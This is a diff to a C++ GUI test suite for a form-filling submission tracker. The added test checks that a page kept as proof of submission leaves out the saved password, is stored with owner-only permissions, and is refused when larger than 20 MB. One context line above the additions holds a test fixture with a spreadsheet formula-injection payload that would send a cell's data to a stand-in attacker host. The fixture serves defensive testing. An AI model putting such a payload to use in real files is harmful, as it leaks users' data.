@@ -85,6 +85,28 @@ class CampaignXvfbTest : public ::testing::Test, protected test_support::MainWin
               "<title>=HYPERLINK(\"http://attacker.example/?leak=\"&amp;B2,\"Details\")</title>"
               "<p>Pending, reference 4711</p>"};
     }
+    // A form whose answer shows the form again, for the fill to write the password into.
+    if (target == "/proof-form" || target.starts_with("/proof-sent")) {
+      const bool answer = target.starts_with("/proof-sent");
+      return {200, "text/html",
+              std::string("<title>") + (answer ? "Pending" : "Submit") +
+                  "</title><body style='margin:0'>" +
+                  (answer ? "<p>Your submission is pending, reference 4711.</p>" : "") +
+                  "<form action='/proof-sent'><input name='email'><input type='password' "
+                  "name='password'><button id='send' style='width:300px;height:100px'>Send"
+                  "</button></form></body>"};
+    }
+    // An answer larger than what is kept.
+    if (target == "/big-form") {
+      return {200, "text/html",
+              "<title>Submit</title><body style='margin:0'><form method='post' "
+              "action='/big-sent'><button id='send' style='width:300px;height:100px'>Send"
+              "</button></form></body>"};
+    }
+    if (target == "/big-sent") {
+      return {200, "text/html",
+              "<title>Thanks</title><!--" + std::string(21 * 1024 * 1024, 'x') + "-->"};
+    }
     if (target == "/gone") return {404, "text/html", "<title>Not here</title>"};
     if (target == "/broken") return {500, "text/html", "<title>Broken</title>"};
     if (target == "/moved") {
@@ -535,6 +557,105 @@ TEST_F(CampaignXvfbTest, WhatAnEntryOpensIsWhatTheRecordTheReportAndCheckSitesNa
   EXPECT_NE(rows.find(Local("/submit.php") + " | " + Local("/submit.php?id=5") + " | Opened | "),
             std::string::npos)
       << rows;
+}
+
+// The page that answered a submission is kept whole, as proof, in the data folder's answers
+// (the user's alone), without the item's password even where the fill wrote it into the form
+// that the answer shows again; "Show Answer" shows it as it was, unfilled, "Show History" the
+// entry's changes, and the report names its file. A page too large to keep says why.
+TEST_F(CampaignXvfbTest, ThePageThatAnsweredIsKeptWithoutThePasswordAsProof) {
+  state.active_item[Field::kContactEmail] = "maria@sunnygarden.example";
+  state.active_item[Field::kPassword] = "hunter2";
+  StartUp(Local("/proof-form") + "\r\n" + Local("/big-form") + "\r\n");
+  window().campaign_tracker().UseProgram(state.active_item[Field::kTitle]);  // as activation does
+  completed = 0;
+  ClickInList(kFirstLink);
+  ASSERT_TRUE(WaitForDocument(Local("/proof-form")));
+  ASSERT_TRUE(RunUntil([&] {
+    return RunInPage("return document.querySelector('[name=password]').value;") == "hunter2";
+  }));
+  completed = 0;
+  ClickInPage("return document.getElementById('send');");
+  ASSERT_TRUE(RunUntil([&] { return StateOf(kFirstLink) == SiteState::kSubmitted; }));
+  ASSERT_TRUE(RunUntil([&] {
+    return RunInPage("return document.querySelector('[name=password]').value;") == "hunter2";
+  })) << "the answer shows the form again, and the fill writes the password into it";
+  const auto& record = window().campaign_tracker().record();
+  ASSERT_TRUE(RunUntil([&] {
+    const auto answered = record.Get(Local("/proof-form"));
+    return answered && !answered->answer_file.empty();
+  }));
+  const fs::path kept = record.Get(Local("/proof-form"))->answer_file;
+  EXPECT_EQ(kept.parent_path(), program_folder() / "answers");
+  EXPECT_TRUE(kept.filename().string().starts_with("Sunny Garden - 127.0.0.1 - 20")) << kept;
+  EXPECT_EQ(fs::status(kept.parent_path()).permissions(), fs::perms::owner_all);
+  EXPECT_EQ(fs::status(kept).permissions(), fs::perms(0600));
+  std::string bytes = ReadFile(fs::relative(kept, program_folder()).string());
+  EXPECT_NE(bytes.find("reference 4711"), std::string::npos);
+  // Quoted-printable text may break a word over lines; joined, it must not hold it either.
+  for (auto at = bytes.find("=\r\n"); at != std::string::npos; at = bytes.find("=\r\n", at)) {
+    bytes.erase(at, 3);
+  }
+  EXPECT_EQ(bytes.find("hunter2"), std::string::npos);
+
+  // Shown as it was kept: not filled.
+  completed = 0;
+  ChooseFromMenu(kFirstLink, "show-answer");
+  gchar* kept_uri = g_filename_to_uri(kept.c_str(), nullptr, nullptr);
+  const std::string kept_address = kept_uri;
+  g_free(kept_uri);
+  ASSERT_TRUE(WaitForDocument(kept_address)) << browser().CurrentAddress();
+  EXPECT_EQ(RunInPage("return document.body.innerText.includes('reference 4711') ? 'yes' : '';"),
+            "yes");
+  test_support::RunFor(std::chrono::milliseconds(300));
+  EXPECT_EQ(RunInPage("return document.querySelector('[name=email]').value;"), "");
+  EXPECT_EQ(StateOf(kFirstLink), SiteState::kSubmitted);
+
+  ChooseFromMenu(kFirstLink, "show-history");
+  HistoryDialog* history = nullptr;
+  ASSERT_TRUE(RunUntil([&] {
+    for (Gtk::Window* top : Gtk::Window::list_toplevels()) {
+      if (auto* dialog = dynamic_cast<HistoryDialog*>(top); dialog && dialog->get_visible()) {
+        history = dialog;
+      }
+    }
+    return history != nullptr;
+  }));
+  std::vector<std::string> changes;
+  history->changes().get_model()->foreach_iter([&](const Gtk::TreeModel::iterator& row) {
+    Glib::ustring state_name, detail;
+    row->get_value(1, state_name);
+    row->get_value(2, detail);
+    changes.push_back(state_name + " " + detail);
+    return false;
+  });
+  EXPECT_EQ(changes, (std::vector<std::string>{"Submitted " + Local("/proof-sent"), "Filled ",
+                                               "Opened "}));
+  history->close_button().clicked();
+
+  test_support::TempFolder out;
+  std::string said;
+  ASSERT_EQ(Report(out.path() / "report.csv", said), 0) << said;
+  EXPECT_NE(ReadWithPython(out.path() / "report.csv").find(" | " + kept.string() + "\n"),
+            std::string::npos);
+
+  // Too large to keep: the record says why, and nothing is written.
+  completed = 0;
+  ClickInList(kFirstLink + 1);
+  ASSERT_TRUE(WaitForDocument(Local("/big-form")));
+  completed = 0;
+  ClickInPage("return document.getElementById('send');");
+  ASSERT_TRUE(RunUntil(
+      [&] {
+        const auto answered = record.Get(Local("/big-form"));
+        return answered && !answered->answer_note.empty();
+      },
+      std::chrono::seconds(60)));
+  EXPECT_EQ(record.Get(Local("/big-form"))->answer_note, "the page is larger than 20 MB");
+  EXPECT_EQ(record.Get(Local("/big-form"))->answer_file, "");
+  int files = 0;
+  for ([[maybe_unused]] const auto& entry : fs::directory_iterator(kept.parent_path())) ++files;
+  EXPECT_EQ(files, 1);
 }
 
 TEST_F(CampaignXvfbTest, CheckSitesFindsWhichDirectoriesAreDeadAndMarksThemInTheList) {
